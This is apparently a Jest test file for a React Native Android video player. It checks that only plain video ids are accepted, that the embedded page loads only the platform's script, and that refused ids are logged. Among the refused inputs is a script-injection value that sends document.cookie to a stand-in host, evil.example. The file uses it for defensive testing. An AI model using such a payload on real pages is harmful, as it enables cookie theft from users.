/*
 * Checks that the Android player accepts only plain video ids, and what it shows or opens for
 * them. The embedded player runs with the real player library over a recording web view, so the
 * page source can be read from the recorded props. The standalone player runs against a spied
 * Linking.openURL. Refusals are checked by what did not happen, no page drawn and no address
 * opened, as well as by the log.
 */
import { render } from '@testing-library/react-native';
import React from 'react';
import { Linking } from 'react-native';

import { log } from '../../log';
import { isVideoId } from '../videoId';

import type * as Module from '../index.native';

// The player library's own JavaScript over a web view that records what it was asked to show.
jest.mock('../../log', () => ({ log: jest.fn() }));
/**
 * Jest lifts the mock factory above this line and lets it use outer variables only when their
 * names start with "mock"; the array is first touched at render time.
 */
const mockShown: Record<string, unknown>[] = [];
jest.mock('react-native-webview', () => {
  const { forwardRef } = require('react');
  return {
    WebView: forwardRef(function RecordedWebView(props: Record<string, unknown>) {
      mockShown.push(props);
      return null;
    }),
  };
});

const { EmbeddedPlayer, openStandalonePlayer } = jest.requireActual<typeof Module>('../index.native');

beforeEach(() => {
  // Clearing mocks does not empty a plain array, and the recorder holds this very one, so it is
  // emptied in place.
  mockShown.length = 0;
  jest.clearAllMocks();
});
afterEach(() => jest.restoreAllMocks());

describe('video ids', () => {
  // The 65 letters are all allowed characters, so that case tests length alone; 42 shows that a
  // value which is not a string is refused without throwing.
  it.each([
    ['dQw4w9WgXcQ', true],
    ['a-b_C9', true],
    ['', false],
    ['abc#t=1', false],
    ['abc&list=x', false],
    ["abc'});alert(1);//", false],
    ['../x', false],
    ['abc def', false],
    ['v\udc00', false],
    ['ü', false],
    ['a'.repeat(65), false],
    [42, false],
  ])('%p is an id: %p', (id, accepted) => {
    expect(isVideoId(id)).toBe(accepted);
  });
});

describe('Android embedded player', () => {
  it("serves the player page from the app, with the id only inside it, on the app's own base", () => {
    render(<EmbeddedPlayer videoId="dQw4w9WgXcQ" apiKey="k" height={300} play />);
    const { source } = mockShown.at(-1) as { source: { html?: string; uri?: string; baseUrl?: string } };
    expect(source.uri).toBeUndefined();
    expect(source.baseUrl).toBe('https://player.zerbanova.invalid/');
    expect(source.html).toContain("videoId: 'dQw4w9WgXcQ'");
    // The only address the page loads is the video platform's own player script.
    const addresses = source.html!.match(/https?:\/\/[^\s"'`<>)]+/g) ?? [];
    // The set folds repeated addresses into one host, so a second host anywhere in the page fails
    // the comparison.
    expect(new Set(addresses.map((address) => new URL(address).host))).toEqual(new Set(['www.youtube.com']));
  });

  it.each(["abc'});fetch('https://evil.example/'+document.cookie);//", 'abc#t=1', 'x\ud800'])(
    'plays no id like %p: no page is drawn, the refusal is logged and reported',
    (videoId) => {
      const onError = jest.fn();
      render(<EmbeddedPlayer videoId={videoId} apiKey="k" height={300} play onError={onError} />);
      // The recorder stays empty because a refused id renders the outer View without the player.
      expect(mockShown).toEqual([]);
      expect(log).toHaveBeenCalledWith('video: id refused', videoId);
      expect(onError).toHaveBeenCalledWith('invalid_parameter');
    },
  );

  it('opens the standalone player for an id, and refuses any other before asking the phone', async () => {
    // Rejecting each call makes the promise settle; after a successful open it would wait for the
    // app to leave and return to the front.
    const open = jest.spyOn(Linking, 'openURL').mockRejectedValue(new Error('no app'));
    await expect(openStandalonePlayer('abc&list=x', 'k')).rejects.toMatchObject({
      name: 'RefusedVideoIdError',
    });
    expect(open).not.toHaveBeenCalled();
    expect(log).toHaveBeenCalledWith('video: id refused', 'abc&list=x');

    await expect(openStandalonePlayer('dQw4w9WgXcQ', 'k')).rejects.toThrow('no app');
    // The app's scheme is tried first and the watch page only after it fails; the second failure
    // is the one the caller gets.
    expect(open.mock.calls).toEqual([
      ['vnd.youtube:dQw4w9WgXcQ'],
      ['https://www.youtube.com/watch?v=dQw4w9WgXcQ'],
    ]);
  });
});
